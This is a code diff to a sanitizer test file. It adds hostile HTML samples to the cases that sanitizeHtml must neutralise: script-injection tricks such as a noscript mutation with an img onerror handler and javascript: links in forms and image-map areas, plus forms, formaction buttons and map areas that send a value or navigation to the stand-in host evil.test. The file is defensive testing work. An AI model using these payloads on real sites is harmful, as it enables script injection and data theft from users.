@@ -26,15 +26,22 @@ const hostile: Array<[string, string]> = [
   ['a base element', '<base href="https://evil.test/">'],
   ['a mutation trick', '<noscript><p title="</noscript><img src=x onerror=window.__hit=1>">'],
   ['a form action', '<form action="javascript:window.__hit=1"><button>提交</button></form>'],
+  ['a form posting to another site', '<form action="http://evil.test/x" method="get"><input name="olkey" value="k"><button>领取</button></form>'],
+  ['a button with its own target', '<button formaction="https://evil.test/">领取</button>'],
+  ['an image input', '<input type="image" src="/static/a.png" formaction="https://evil.test/">'],
+  ['text fields and choices', '<textarea name="a">x</textarea><select name="b"><option>1</option></select>'],
+  ['an image map', '<img src="/static/a.png" usemap="#m"><map name="m"><area shape="rect" coords="0,0,99,99" href="https://evil.test/"></map>'],
+  ['an area with a javascript: link', '<map name="m"><area href="javascript:window.__hit=1"></map>'],
 ]
 
 describe('sanitizeHtml', () => {
   it.each(hostile)('removes %s', (_name, html) => {
     const box = shown(sanitizeHtml(html))
-    expect(box.querySelector('script, iframe, object, meta, base, svg')).toBeNull()
+    expect(box.querySelector('script, iframe, object, meta, base, svg, form, input, button, textarea, select, map, area')).toBeNull()
     for (const el of box.querySelectorAll('*')) {
       for (const attr of el.attributes) {
         expect(attr.name.startsWith('on')).toBe(false)
+        expect(['action', 'formaction', 'usemap']).not.toContain(attr.name)
         expect(attr.value.toLowerCase()).not.toContain('javascript:')
       }
     }
